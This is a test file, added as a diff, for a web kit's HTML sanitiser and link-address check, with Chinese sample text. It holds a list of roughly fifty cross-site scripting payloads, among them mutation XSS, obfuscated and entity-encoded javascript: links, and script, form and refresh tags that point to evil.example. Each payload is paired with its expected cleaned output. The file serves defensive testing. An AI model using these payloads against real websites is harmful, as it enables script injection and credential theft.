@@ -1,0 +1,151 @@
+import { describe, expect, test } from 'vitest';
+import { useBrowser } from './harness.ts';
+
+const FIXTURE = `<!DOCTYPE html><html><head><meta charset="utf-8">
+<script src="images/makeone.js"></script></head><body><div id="target"></div></body></html>`;
+
+const { open } = useBrowser({ '/sanitize.html': FIXTURE });
+
+type SanitizeWindow = Window & { makeone: typeof import('../../src/kit/index.ts').kit; __pwned?: unknown };
+
+/** Each payload with the markup the sanitiser makes of it. */
+const PAYLOADS: ReadonlyArray<readonly [string, string]> = [
+  // Mutation XSS: markup that parses one way inert and another way live.
+  ['<noscript><p title="</noscript><img src=x onerror=alert(1)>">', ''],
+  ['<p title="</p><img src=x onerror=alert(1)>">段</p>', '<p title="&lt;/p&gt;&lt;img src=x onerror=alert(1)&gt;">段</p>'],
+  // "</p>" leaves the svg, so the style ends early and the img is a real one: without its handler.
+  ['<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">', '<p></p><img src="1">"&gt;'],
+  ['<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>">', ''],
+  ['<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>', ''],
+  ['<xmp><img src=x onerror=alert(1)></xmp>', ''],
+  ['<!--<img src=x onerror=alert(1)>-->文', '文'],
+  ['<template><img src=x onerror=alert(1)></template>文', '文'],
+  // Nested and malformed tags.
+  ['<scr<script>ipt>alert(1)</script>', 'ipt&gt;alert(1)'],
+  ['<<script>script>alert(1)<</script>/script>', '&lt;/script&gt;'],
+  ['<b><i>粗斜</b>斜</i>', '<b><i>粗斜</i></b><i>斜</i>'],
+  ['<img src="x" onerror="alert(1)"//>', '<img src="x">'],
+  ['<img/src="x"/onerror=alert(1)>', '<img src="x">'],
+  ['<div onmouseover="alert(1)" <b>x</b>', '<div>x</div>'],
+  ['<custom-tag onclick="alert(1)"><b>留下</b></custom-tag>', '<b>留下</b>'],
+  // Addresses: javascript: behind spaces, tabs, line feeds, entities, upper case; other schemes.
+  ['<a href="javascript:alert(1)">链</a>', '<a>链</a>'],
+  ['<a href=" javascript:alert(1)">链</a>', '<a>链</a>'],
+  ['<a href="JAVASCRIPT:alert(1)">链</a>', '<a>链</a>'],
+  ['<a href="java\tscript:alert(1)">链</a>', '<a>链</a>'],
+  ['<a href="java\nscript:alert(1)">链</a>', '<a>链</a>'],
+  ['<a href="java&#x09;script:alert(1)">链</a>', '<a>链</a>'],
+  ['<a href="java&#10;script:alert(1)">链</a>', '<a>链</a>'],
+  ['<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">链</a>', '<a>链</a>'],
+  ['<a href="javascript&colon;alert(1)">链</a>', '<a>链</a>'],
+  ['<a href="&#x01;javascript:alert(1)">链</a>', '<a>链</a>'],
+  ['<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">链</a>', '<a>链</a>'],
+  ['<a href="vbscript:msgbox(1)">链</a>', '<a>链</a>'],
+  ['<img src="data:image/svg+xml,<svg onload=alert(1)>">', '<img>'],
+  ['<img src="javascript:alert(1)">', '<img>'],
+  // Executable and page-changing elements go with their content.
+  ['<script>alert(1)</script>文', '文'],
+  ['<SCRIPT SRC=//evil.example/x.js></SCRIPT>文', '文'],
+  ['<svg><script>alert(1)</script></svg>文', '文'],
+  ['<svg onload=alert(1)><a href="#">文</a></svg>', ''],
+  ['<math><a href="javascript:alert(1)">文</a></math>', ''],
+  ['<form action="https://evil.example/"><input name="pwd"><button>提交</button></form>后', '后'],
+  ['<base href="https://evil.example/">文', '文'],
+  ['<meta http-equiv="refresh" content="0;url=https://evil.example/">文', '文'],
+  ['<link rel="stylesheet" href="https://evil.example/x.css">文', '文'],
+  ['<style>body{display:none}</style>文', '文'],
+  ['<iframe srcdoc="<script>alert(1)</script>"></iframe>文', '文'],
+  ['<iframe src="https://evil.example/"></iframe>文', '文'],
+  ['<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">文', '文'],
+  ['<video><source onerror="alert(1)"></video><audio src=x onerror=alert(1)></audio>文', '文'],
+  ['<details open ontoggle="alert(1)"><summary>概要</summary>内容</details>', '概要内容'],
+  ['<select onfocus=alert(1) autofocus><option>选</option></select>文', '文'],
+  // Attributes: handlers, style, srcset and names off the list go; the listed ones stay.
+  ['<p style="background:url(javascript:alert(1))" onclick="alert(1)">段</p>', '<p>段</p>'],
+  ['<img src="https://p.example.cn/a.jpg" srcset="javascript:alert(1) 1x" alt="图" width="80" height="60">', '<img src="https://p.example.cn/a.jpg" alt="图" width="80" height="60">'],
+  ['<span id="myjs" name="myjs" class="hl" data-x="1" title="提示">字</span>', '<span class="hl" title="提示">字</span>'],
+  ['<a href="https://m.example.cn/a?b=1&amp;c=2" target="_top" rel="opener">链</a>', '<a href="https://m.example.cn/a?b=1&amp;c=2">链</a>'],
+  ['<B ONCLICK="alert(1)">粗</B>', '<b>粗</b>'],
+];
+
+/** Harmless markup stays as it is. */
+const HARMLESS: readonly string[] = [
+  '<b>粗</b><strong>重</strong><i>斜</i><em>强</em>',
+  '第一行<br>第二行<br>',
+  '<table><tbody><tr><th colspan="2">价格</th></tr><tr><td rowspan="2">大床房</td><td>￥358</td></tr></tbody></table>',
+  '<ul><li>一</li><li>二</li></ul><ol><li>甲</li></ol>',
+  '<h3>标题</h3><p class="note">说明</p><div><span>段</span></div>',
+  '<img src="http://p.example.cn/a.jpg" alt="图">',
+  '<img src="images/loader.gif" alt="">',
+  '<a href="https://m.example.cn/">外</a><a href="baikeinfo.html?id=3">内</a><a href="#top">顶</a>',
+  '1 &lt; 2 &amp;&amp; 3 &gt; 2',
+];
+
+async function sanitized(inputs: readonly string[]): Promise<string[]> {
+  const { page } = await open('sanitize');
+  return page.evaluate((list) => list.map((input) => (window as unknown as SanitizeWindow).makeone.sanitize(input)), inputs);
+}
+
+describe('kit.sanitize', () => {
+  test('makes each known payload into its harmless markup', async () => {
+    const got = await sanitized(PAYLOADS.map(([payload]) => payload));
+    expect(PAYLOADS.map(([payload], index) => [payload, got[index]])).toEqual(PAYLOADS.map(([payload, expected]) => [payload, expected]));
+  });
+
+  test('keeps harmless markup as it is', async () => {
+    expect(await sanitized(HARMLESS)).toEqual(HARMLESS);
+  });
+
+  test('reads nothing as an empty text and other values as their text', async () => {
+    const { page } = await open('sanitize');
+    const got = await page.evaluate(() => {
+      const { sanitize } = (window as unknown as SanitizeWindow).makeone;
+      return [sanitize(undefined), sanitize(null), sanitize(''), sanitize(42)];
+    });
+    expect(got).toEqual(['', '', '', '42']);
+  });
+
+  test('what it gives, put in live and parsed again, runs nothing and stays the same', async () => {
+    // Every picture fails to load, so a handler left on one would have run once the picture is complete.
+    const { page } = await open('sanitize', { fallbackRoute: { status: 404, type: 'text', body: '' } });
+    let pictures = 0;
+    const live = PAYLOADS.map(([payload]) =>
+      payload.replace(/alert\(1\)/g, 'window.__pwned=1').replace(/\bsrc=("?)(x|1|https:[^"]+)(?=[\s"/>])/g, (_all, quote: string) => `src=${quote}/stub/bad${++pictures}.gif`),
+    );
+    const changed = await page.evaluate((payloads) => {
+      const win = window as unknown as SanitizeWindow;
+      const target = document.getElementById('target') as HTMLElement;
+      return payloads.filter((payload) => {
+        const clean = win.makeone.sanitize(payload);
+        const holder = document.createElement('div');
+        target.appendChild(holder);
+        holder.innerHTML = clean;
+        return holder.innerHTML !== clean || win.makeone.sanitize(clean) !== clean;
+      });
+    }, live);
+    expect(changed).toEqual([]);
+    expect(await page.locator('#target img[src^="/stub/bad"]').count()).toBeGreaterThan(2);
+    await page.waitForFunction(() => Array.from(document.images).every((image) => image.complete));
+    expect(await page.evaluate(() => (window as unknown as SanitizeWindow).__pwned ?? null)).toBeNull();
+  });
+});
+
+describe('kit.isSafeLinkAddress', () => {
+  test.each([
+    ['https://m.example.cn/a', true],
+    ['HTTP://m.example.cn/a', true],
+    ['images/a.png', true],
+    ['baikeinfo.html?id=3', true],
+    ['#top', true],
+    ['', true],
+    ['javascript:alert(1)', false],
+    [' \tJava\nScript:alert(1)', false],
+    ['\u3000javascript:alert(1)', false],
+    ['data:image/png;base64,AAAA', false],
+    ['vbscript:x', false],
+    ['file:///sdcard/a.png', false],
+  ])('%j: %s', async (address, expected) => {
+    const { page } = await open('sanitize');
+    expect(await page.evaluate((text) => (window as unknown as SanitizeWindow).makeone.isSafeLinkAddress(text), address)).toBe(expected);
+  });
+});
